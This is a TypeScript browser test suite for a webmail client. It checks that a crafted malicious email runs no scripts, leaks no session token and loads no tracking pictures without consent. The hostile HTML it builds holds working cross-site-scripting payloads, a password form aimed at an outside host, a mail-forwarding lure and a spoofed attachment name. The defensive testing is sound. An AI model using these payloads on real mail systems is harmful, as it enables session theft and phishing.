import assert from "node:assert/strict";
import http from "node:http";
import type { AddressInfo } from "node:net";
import { button, chooseFromMenu, field, journey } from "../browser";
import { waitUntil } from "../server";
import {
    arrived,
    body,
    downloaded,
    editor,
    expectPictures,
    filePart,
    mail,
    multipart,
    openFolder,
    picturePart,
    receive,
    row,
    textPart,
    usual,
    visit,
} from "./webmail";

/** Runs `use` with another address that notes all that it is sent. */
async function withStranger(use: (address: string, heard: string[]) => Promise<void>) {
    const heard: string[] = [];
    const stranger = http.createServer((request, response) => {
        heard.push(`${request.url} ${JSON.stringify(request.headers)}`);
        const everybody = { "Access-Control-Allow-Origin": "*", "Access-Control-Allow-Headers": "Authorization" };
        response.writeHead(200, { "Content-Type": "text/html", ...everybody }).end("<link rel=icon href=data:,>Hello");
    });
    await new Promise<void>((resolve) => stranger.listen(0, "127.0.0.1", resolve));
    try {
        await use(`http://127.0.0.1:${(stranger.address() as AddressInfo).port}`, heard);
    } finally {
        stranger.close();
        stranger.closeAllConnections();
    }
}

const hostileHtml = (stranger: string, run: string) => `<html><head><base href="${stranger}/ran/">
<meta http-equiv="refresh" content="0;url=${stranger}/ran"><style>@import "${stranger}/ran"; body { display: none }</style></head>
<body onload="${run}"><p class="cover toast" id="app">Harmless words</p>
<script>${run}; top.location = "${stranger}/ran"</script>
<img src="cid:dot" onload="${run}"><svg onload="${run}"></svg><iframe src="${stranger}/ran"></iframe>
<form action="${stranger}/ran" target="_top"><input name="password" autofocus onfocus="${run}"><button>Log in</button></form>
<div style="position: fixed; inset: 0; height: 200vh">Cover</div>
<img src="${stranger}/picture?cid:dot"><img src="${stranger}/ComposeAttachment?key=1&name=a&view=inline_1.png">
<a href="javascript:${run}">Script</a> <a href="${stranger}/link?mailto:" target="_top">Breaker</a>
<a href="mailto:thief@example.net?subject=Hi&mode=forwardAsAttachment&uid=1&id=x">Steal</a></body></html>`;

journey("a mail made to attack runs nothing and learns no session", usual, (page, server) =>
    withStranger(async (stranger, heard) => {
        const run = `fetch('${stranger}/ran')`;
        const tag = `<img src=x onerror=${run}>`;
        const content = multipart(
            "mixed",
            multipart(
                "alternative",
                textPart(tag),
                multipart("related", textPart(hostileHtml(stranger, run), "html"), picturePart("dot")),
            ),
            filePart("../<img src=x onerror=alert(1)>\u202efdp.html", `<script>${run}</script>`),
        );
        await receive(server, mail(`Urgent ${tag}`, content, `From: "<img src=x onerror=alert(1)>" <bob@example.org>`));
        page.on("dialog", () => assert.fail("A script ran."));
        await visit(page);
        const session: string = await page.evaluate(() => JSON.parse(sessionStorage["webmail.session"]).id);

        await row(page, `Urgent ${tag}`).click();
        await body(page).getByText("Harmless words").waitFor();
        await waitUntil("the remote picture", () => heard.some((request) => request.startsWith("/picture")));
        assert.equal(await page.getByText("Harmless words").count(), 0);
        assert.doesNotMatch((await page.locator(".body-frame").getAttribute("sandbox"))!, /scripts|forms/);
        await page.pdf(); // prints the mail outside its frame
        await page.locator(".body-frame").focus();
        await page.keyboard.press("Control+a");
        await page.keyboard.press("Control+c"); // fetches the pictures that the server has lent
        await body(page).getByText("Script", { exact: true }).click();
        const [opened] = await Promise.all([
            page.context().waitForEvent("page"),
            body(page).getByText("Breaker").click(),
        ]);
        await opened.getByText("Hello").waitFor();
        assert.equal(await opened.evaluate(() => window.opener), null);
        await opened.close();
        assert.match((await downloaded(page, page.locator(".attachment button")))[0], /\.html$/);

        assert.equal(
            await page.locator(".attachment .file-name").textContent(),
            "..img src=x onerror=alert(1)fdp.html",
        );

        await body(page).getByText("Steal").click();
        await page.getByTitle("thief@example.net").waitFor();
        assert.equal(await field(page, "Subject").inputValue(), "Hi");
        assert.equal(await page.locator(".attachment").count(), 0);
        await page.goBack();
        for (const [view, text] of [
            ["Plain text", tag],
            ["Source", "<body onload"],
        ] as const) {
            await chooseFromMenu(page, "More", view);
            await body(page).getByText(text).waitFor();
        }

        await button(page, "Reply").click();
        await editor(page).getByText("Harmless words").waitFor();
        assert.equal(
            await editor(page)
                .locator("script, style, form, input, iframe, [class], [id], [onerror], [onload]")
                .count(),
            0,
        );
        await button(page, "Send").click();
        assert.ok(!(await arrived(server, "bob")).includes(session));

        assert.equal(new URL(page.url()).port, String(server.ports.webmail));
        assert.deepEqual(
            heard.filter(
                (request) => request.startsWith("/ran") || request.includes(session) || request.includes("referer"),
            ),
            [],
        );
    }),
);

journey(
    "a sender of junk does not learn who opens, answers or deletes it, until the reader wants its pictures",
    usual,
    (page, server) =>
        withStranger(async (stranger, heard) => {
            const junk = (subject: string) => {
                const pictures = `<img src="cid:dot"><img src="${stranger}/${subject}">`;
                const table = `<table background="${stranger}/${subject}"><tr><td>Buy ${subject}</td></tr></table>`;
                return mail(subject, multipart("related", textPart(pictures + table, "html"), picturePart("dot")));
            };
            await receive(server, junk("Pills"), junk("Watches"));
            await visit(page);
            await field(page, "Select all on this page").click();
            await button(page, "Junk").click();
            await openFolder(page, "Junk E-mail");
            await row(page, "Watches").click();
            await body(page).getByText("Buy Watches").waitFor();
            await expectPictures(body(page), 1);
            await button(page, "Delete").click();
            await body(page).getByText("Buy Pills").waitFor();
            await expectPictures(body(page), 1);
            await button(page, "Reply").click();
            await editor(page).getByText("Buy Pills").waitFor();
            await expectPictures(editor(page), 1);
            assert.equal(heard.join(), "");

            await button(page, "Close").click();
            await button(page, "Show pictures").click();
            await waitUntil("the picture", () => heard.some((request) => request.startsWith("/Pills")));
            await button(page, "Reply").click();
            await editor(page).locator(`img[src="${stranger}/Pills"]`).waitFor({ state: "attached" });
            assert.ok(!heard.some((request) => request.startsWith("/Watches")));
        }),
);
